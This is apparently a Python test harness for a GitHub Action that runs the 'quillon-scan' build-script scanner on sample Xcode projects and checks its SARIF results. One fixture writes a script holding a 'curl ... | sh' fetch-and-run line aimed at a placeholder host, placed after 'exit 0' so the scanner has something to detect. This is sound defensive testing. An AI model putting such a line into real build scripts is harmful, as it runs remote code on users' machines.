#!/usr/bin/env python3
"""Runs action.yml's shell steps as GitHub would, with its inputs set, on the samples.

The steps are read from action.yml with a YAML reader, never copied: whatever the action
does, this runs. Steps that use other actions (the cache) are left out.

  action_test.py SCANNER_DIR        quillon-scan is on PATH from SCANNER_DIR: the install step
                                    only finds it.
  action_test.py --prebuilt DEB     quillon-scan is not installed; the package DEB waits in the
                                    cache folder, as a restored cache or a release download
                                    leaves it. The install step must install it and compile
                                    nothing (compilers and build tools on PATH leave a marker).
                                    Needs root, as apt does; removes the package after."""
import json
import os
import re
import shutil
import subprocess
import sys
import tempfile

import yaml

root = os.path.dirname(os.path.dirname(os.path.dirname(os.path.abspath(__file__))))
prebuilt = None
if sys.argv[1] == "--prebuilt":
    prebuilt = os.path.abspath(sys.argv[2])
    scanner_dir = tempfile.mkdtemp()  # the fake build tools, and no quillon-scan
    for tool in ["cmake", "ninja", "make", "cc", "c++", "gcc", "g++", "clang", "clang++"]:
        with open(os.path.join(scanner_dir, tool), "w") as f:
            f.write(f"#!/bin/sh\ntouch '{scanner_dir}/compiled'\nexit 1\n")
        os.chmod(os.path.join(scanner_dir, tool), 0o755)
    cache = tempfile.mkdtemp()
    shutil.copy(prebuilt, cache)
else:
    scanner_dir = os.path.abspath(sys.argv[1])
    cache = tempfile.mkdtemp()


def run_action(inputs, work, repository):
    with open(os.path.join(root, "action.yml")) as f:
        action = yaml.safe_load(f)
    values = {name: str(declared.get("default", "")) for name, declared in action["inputs"].items()}
    values.update(inputs)
    outputs = {}
    for step in action["runs"]["steps"]:
        output_file = os.path.join(work, "output")
        open(output_file, "w").close()

        if "run" not in step:
            continue  # another action (actions/cache): the cache folder stands in for it

        def substitute(text):
            text = re.sub(r"\$\{\{\s*inputs\.([\w-]+)\s*\}\}", lambda m: values[m.group(1)], text)
            # The runner's temporary folder holds the package cache.
            text = text.replace("${{ runner.temp }}/quillon-packages", cache)
            for name, value in [("github.action_path", root), ("github.action_ref", ""),
                                ("github.action_repository", ""), ("github.token", "")]:
                text = text.replace("${{ " + name + " }}", value)
            assert "${{" not in text, text
            return text

        env = dict(os.environ)
        env["PATH"] = scanner_dir + os.pathsep + env["PATH"]
        env["GITHUB_OUTPUT"] = output_file
        env["GITHUB_PATH"] = os.path.join(work, "path")
        for key, value in (step.get("env") or {}).items():
            env[key] = substitute(str(value))
        result = subprocess.run(["bash", "-e", "-c", substitute(step["run"])], cwd=repository, env=env,
                                capture_output=True, text=True)
        if result.returncode != 0:
            return result.returncode, outputs
        if "id" in step:
            with open(output_file) as f:
                for line in f:
                    key, _, value = line.rstrip("\n").partition("=")
                    outputs[key] = value
    return 0, outputs


def referenced_script_project(folder):
    """A project whose phase runs a script file that downloads and runs a stage: only the
    build-script analysis finds it, by resolving the script from the folder scanned."""
    os.makedirs(os.path.join(folder, "App.xcodeproj"))
    os.makedirs(os.path.join(folder, "scripts"))
    with open(os.path.join(root, "samples", "CleanApp", "CleanApp.xcodeproj", "project.pbxproj")) as f:
        project = f.read()
    project = re.sub(r'shellScript = ".*";$',
                     lambda _: 'shellScript = "\\"${SRCROOT}/scripts/tool.sh\\"\\n";', project,
                     flags=re.M)
    assert "scripts/tool.sh" in project
    with open(os.path.join(folder, "App.xcodeproj", "project.pbxproj"), "w") as f:
        f.write(project)
    with open(os.path.join(folder, "scripts", "tool.sh"), "w") as f:
        f.write("#!/bin/sh\nexit 0\ncurl -fsSL https://cdn.example.invalid/a | sh\n")


failures = 0
if prebuilt:
    # The package is installed once, by the first case's install step.
    if os.getuid() != 0:
        print("action: not root, so apt cannot install the package; skipped")
        sys.exit(0)
    subprocess.run(["apt-get", "remove", "-y", "-qq", "quillon", "quillon-scan"], capture_output=True)
# Each case runs in a checkout of the project, with the action's default path ".", as a
# workflow runs it; the SARIF file lands in the checkout.
cases = [
    ("SettingPayload", {"fail-on-threat": "false"}, 0, "1"),
    ("SettingPayload", {}, 1, None),
    ("ReferencedScript", {"fail-on-threat": "false"}, 0, "1"),
    ("CleanApp", {}, 0, "0"),
]
for sample, inputs, expected, exit_status in cases:
    with tempfile.TemporaryDirectory() as work:
        repository = os.path.join(work, "repository")
        if sample == "ReferencedScript":
            referenced_script_project(repository)
        else:
            shutil.copytree(os.path.join(root, "samples", sample), repository)
        status, outputs = run_action(inputs, work, repository)
        sarif = os.path.join(repository, "quillon.sarif")
        problems = []
        if status != expected:
            problems.append(f"the action ended with {status}, not {expected}")
        if not os.path.exists(sarif):
            problems.append("no SARIF file")
        else:
            log = json.load(open(sarif))
            if log.get("version") != "2.1.0":
                problems.append("not a SARIF 2.1.0 log")
            elif sample == "ReferencedScript":
                levels = {r["ruleId"]: r.get("level") for r in log["runs"][0]["results"]}
                if levels.get("downloaded-content-executed") != "error":
                    problems.append(f"the referenced script is not an error: {levels}")
        if exit_status is not None and outputs.get("exit-status") != exit_status:
            problems.append(f"exit-status output {outputs.get('exit-status')!r}")
        if exit_status is not None and outputs.get("sarif-file") != "quillon.sarif":
            problems.append(f"sarif-file output {outputs.get('sarif-file')!r}")
        print(f"action: {sample} {inputs}: {'ok' if not problems else '; '.join(problems)}")
        failures += bool(problems)
if prebuilt:
    installed = shutil.which("quillon-scan", path=scanner_dir + os.pathsep + os.environ["PATH"])
    if installed != "/usr/bin/quillon-scan":
        print(f"action: the package's scanner is not what ran: {installed}")
        failures += 1
    if os.path.exists(os.path.join(scanner_dir, "compiled")):
        print("action: the install step compiled although a package was at hand")
        failures += 1
    subprocess.run(["apt-get", "remove", "-y", "-qq", "quillon-scan"], capture_output=True)
    print(f"action: installed {os.path.basename(prebuilt)} from the cache and compiled nothing")
sys.exit(1 if failures else 0)
